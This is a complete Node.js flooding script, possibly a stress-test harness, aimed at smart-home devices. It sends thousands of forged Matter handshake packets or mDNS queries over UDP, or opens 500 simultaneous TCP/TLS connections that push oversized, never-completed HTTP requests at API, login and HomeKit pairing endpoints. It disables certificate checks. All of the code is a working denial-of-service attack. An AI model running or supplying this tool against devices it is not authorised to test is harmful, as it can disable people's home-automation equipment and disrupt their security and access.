// stranger.mjs KIND ADDRESS PORT: sends one flood, which takes a second or two.

import { randomBytes } from "node:crypto";
import { createSocket } from "node:dgram";
import { connect } from "node:net";
import { setTimeout as sleep } from "node:timers/promises";
import { connect as connectTls } from "node:tls";

const [kind, host, port] = process.argv.slice(2);
const hex = text => Buffer.from(text.replaceAll(" ", ""), "hex");

async function datagrams(make) {
    const socket = createSocket("udp4");
    for (let i = 0; i < 20_000; i++) {
        await new Promise(sent => socket.send(make(i), Number(port), host, sent));
        if (i % 50 === 0) await sleep(1);  // otherwise the socket would drop most of them
    }
    socket.close();
}

// Opens 500 connections at once, sends something on each, and closes all when every one has sent.
async function connections(text, open = () => connect({ host, port })) {
    const sockets = Array.from({ length: 500 }, () => open().on("error", () => {}).resume());
    const said = sockets.map(socket => new Promise(done => socket.on("close", done).write(text, done)));
    await Promise.race([Promise.all(said), sleep(10_000, undefined, { ref: false })]);
    await sleep(500);
    for (const socket of sockets) socket.destroy();
}

// The first message of a handshake, each time from a new node: PASE, CASE, or noise.
function handshake(i) {
    const head = opcode => [hex("04 0000 00"), randomBytes(12), hex(`05 ${opcode} 0100 0000`)];
    const start = [hex("15 3001 20"), randomBytes(32), hex("2502 0100")];
    return Buffer.concat([
        [...head("20"), ...start, hex("240300 2804 18")],
        [...head("30"), ...start, hex("3003 20"), randomBytes(32), hex("3004 41 04"), randomBytes(64), hex("18")],
        [randomBytes(1200)],
    ][i % 3]);
}

const question = () => Buffer.concat([
    randomBytes(2), hex("0000 0001 0000 0000 0000"), Buffer.from("\x08_matterc\x04_udp\x05local\0"), hex("000c 0001"),
]);

// The beginning of a large request that never ends.
const request = (line, headers, body) =>
    `${line} HTTP/1.1\r\nHost: box\r\n${"X-Pad: 0123456789012345678901234567890123456789\r\n".repeat(headers)}` +
    `Content-Length: ${body + 1}\r\n\r\n${"\0".repeat(body)}`;

await {
    matter: () => datagrams(handshake),
    mdns: () => datagrams(question),
    api: () => connections(request("PUT /v1/timers/1", 600, 60_000)),
    page: () => connections(request("POST /login", 600, 4000), () => connectTls({ host, port, rejectUnauthorized: false })),
    homekit: () => connections(request("POST /pair-setup", 20, 1000)),
}[kind]();
